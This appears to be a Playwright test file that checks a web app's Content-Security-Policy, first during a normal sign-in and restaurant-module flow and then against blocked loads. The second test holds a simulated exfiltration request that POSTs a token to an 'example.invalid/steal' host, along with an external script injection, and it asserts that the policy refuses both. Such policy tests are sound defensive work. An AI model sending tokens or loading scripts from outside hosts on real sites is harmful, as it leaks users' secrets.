import { test as bare, expect as bareExpect, type Page } from '@playwright/test';

import { expect, test } from './fixtures';
import { DEMO, resetStandIn, signIn, STAND_IN } from './session';

interface Violation {
  directive: string;
  blocked: string;
}

/** Collects every policy violation the page reports, from its first script on. */
async function watchViolations(page: Page): Promise<() => Promise<Violation[]>> {
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string }[] = [];
    (window as unknown as { __violations: typeof seen }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) => {
      seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI });
    });
  });
  return () => page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);
}

test.beforeEach(async ({ request }) => {
  await resetStandIn(request);
});

test('the page loads under its policy, signs in and works against the stand-in without a violation', async ({ page }) => {
  const violations = await watchViolations(page);
  await signIn(page, DEMO.email, DEMO.password);
  await expect(page.getByTestId('mode-dashboard')).toBeVisible();

  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain(`connect-src 'self' ${STAND_IN} ${STAND_IN.replace(/^http/, 'ws')} blob: data:;`);

  // Lazy chunks, list reads and the restaurant hub, all under the policy.
  await page.getByTestId('mode-tile-RestoOrders').click();
  await expect(page.getByTestId('table-grid')).toBeVisible();
  await page.goto('/');
  await page.getByTestId('mode-tile-RestoTables').click();
  await expect(page.getByRole('button', { name: 'Yeni Bölge Ekle' })).toBeVisible();

  expect(await violations()).toEqual([]);
});

// The plain runner: a blocked load is logged as an error on purpose here.
bare('the policy refuses scripts and requests to any other origin', async ({ page }) => {
  const violations = await watchViolations(page);
  await page.goto('/');
  await page.getByTestId('login-email').waitFor();

  const outcomes = await page.evaluate(async () => {
    const request = await fetch('http://example.invalid/steal', { method: 'POST', body: 'token' }).then(
      () => 'sent',
      () => 'refused',
    );
    const script = await new Promise<string>((resolve) => {
      const tag = document.createElement('script');
      tag.src = 'https://cdn.example.invalid/x.js';
      tag.onload = () => resolve('ran');
      tag.onerror = () => resolve('refused');
      document.head.appendChild(tag);
    });
    const inline = document.createElement('script');
    inline.textContent = 'window.__inlineRan = true;';
    document.head.appendChild(inline);
    return { request, script, inline: (window as unknown as { __inlineRan?: boolean }).__inlineRan === true };
  });

  bareExpect(outcomes).toEqual({ request: 'refused', script: 'refused', inline: false });
  await bareExpect.poll(async () => (await violations()).map((violation) => violation.directive).sort()).toEqual([
    'connect-src',
    'script-src-elem',
    'script-src-elem',
  ]);
});
